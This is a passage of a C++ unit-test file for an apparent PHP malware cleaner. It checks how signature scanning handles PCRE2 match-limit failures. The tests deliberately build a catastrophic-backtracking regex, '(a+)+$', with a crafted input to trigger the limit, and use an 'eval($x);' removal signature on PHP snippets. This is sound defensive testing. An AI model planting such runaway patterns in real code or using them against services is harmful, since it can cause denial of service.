    limits.decode = [](std::string_view) { return std::optional<std::string>("<?php run(1); echo 'kept';"); };
    const auto out = clean::clean_content(input, "/a.php", sigs, true, false, limits);
    EXPECT_EQ(out.content, input);
    EXPECT_TRUE(out.matched.empty());
    EXPECT_TRUE(out.matched_unchanged);
}

// A match that backtracks without end: nested repeats over a run of 'a' that nothing
// ends, so each way of splitting the run is tried at every start inside it.
const std::string RUNAWAY = "(a+)+$";
const std::string A_RUN(40, 'a');

// The crafted input fails on the match limit itself, not on depth or the JIT stack.
TEST(CleanContent, RunawayPatternRunsIntoTheMatchLimit) {
    const auto sigs = load_set({{.id = "L", .pattern = RUNAWAY, .replacement = ""}});
    ASSERT_EQ(sigs.size(), 1U);
    auto ctx = pcre2_utils::Pcre2MatchContext::for_scanning();
    const auto r = sigs[0].pattern->captures_offsets_at(ctx, "'" + A_RUN + "';", 0);
    ASSERT_FALSE(r.has_value());
    EXPECT_EQ(r.error().kind, pcre2_utils::MatchError::Kind::MatchLimitExceeded);
}

struct LimitCase {
    std::string name;
    std::vector<CleanDbLine> sigs;
    std::string input;
    std::optional<std::string> decoded;  // the decoded view's text, when there is one
    std::string expected;
    std::vector<std::string> matched;
    std::vector<std::string> unevaluated;
};

class MatchLimitTable : public ::testing::TestWithParam<LimitCase> {};

// A limit is a miss, as ever, but the signature is named so the file is not taken
// for fully evaluated; the other signatures act as without it.
TEST_P(MatchLimitTable, NamesTheSignaturesLeftUnevaluated) {
    const LimitCase& c = GetParam();
    clean::CleanLimits limits;
    if (c.decoded) limits.decode = [&c](std::string_view) { return c.decoded; };
    const auto out = clean::clean_content(c.input, "/a.php", load_set(c.sigs), c.decoded.has_value(), false, limits);
    EXPECT_EQ(out.content, c.expected);
    EXPECT_EQ(ids(out), c.matched);
    EXPECT_EQ(out.unevaluated, c.unevaluated);
    EXPECT_FALSE(out.matched_unchanged);
}

const CleanDbLine EVAL_SIG{.id = "E", .pattern = R"(eval\(\$x\);)", .replacement = ""};

INSTANTIATE_TEST_SUITE_P(
    Engine, MatchLimitTable,
    ::testing::Values(
        LimitCase{.name = "LimitInTheBytesBesideAWorkingEdit",
                  .sigs = {{.id = "L", .pattern = RUNAWAY, .replacement = ""}, EVAL_SIG},
                  .input = "<?php $s = '" + A_RUN + "'; eval($x); echo 1;",
                  .expected = "<?php $s = '" + A_RUN + "';  echo 1;",
                  .matched = {"E"},
                  .unevaluated = {"L"}},
        // Detects try the bytes and every view; each signature is named once, in order.
        LimitCase{.name = "DetectsInSignatureOrderOnceEach",
                  .sigs = {{.id = "D3", .type = "3", .pattern = RUNAWAY},
                           EVAL_SIG,
                           {.id = "D1", .type = "1", .pattern = RUNAWAY}},
                  .input = "<?php $s = '" + A_RUN + "'; eval($x);",
                  .expected = "<?php $s = '" + A_RUN + "'; ",
                  .matched = {"E"},
                  .unevaluated = {"D3", "D1"}},
        LimitCase{.name = "LimitInTheDecodedViewAlone",
                  .sigs = {{.id = "L", .pattern = RUNAWAY, .replacement = ""}},
                  .input = "<?php $o = 'obfuscated'; x();",
                  .decoded = "<?php $s = '" + A_RUN + "';",
                  .expected = "<?php $o = 'obfuscated'; x();",
                  .unevaluated = {"L"}},
        // The first pass edits; the next one runs into the limit and ends the loop.
        LimitCase{.name = "LimitAfterAnEditOfTheSameSignature",
                  .sigs = {{.id = "X", .pattern = R"(eval\(\$x\);|)" + RUNAWAY, .replacement = ""}},
                  .input = "<?php eval($x); $s = '" + A_RUN + "';",
                  .expected = "<?php  $s = '" + A_RUN + "';",
                  .matched = {"X"},
                  .unevaluated = {"X"}},
        LimitCase{.name = "ShortRunHitsNoLimit",
                  .sigs = {{.id = "L", .pattern = RUNAWAY, .replacement = ""}, EVAL_SIG},
                  .input = "<?php $s = 'aaa'; eval($x);",
                  .expected = "<?php $s = 'aaa'; ",
                  .matched = {"E"},
                  .unevaluated = {}}),
    [](const ::testing::TestParamInfo<LimitCase>& param_info) { return param_info.param.name; });

}  // namespace purivo_clean_test
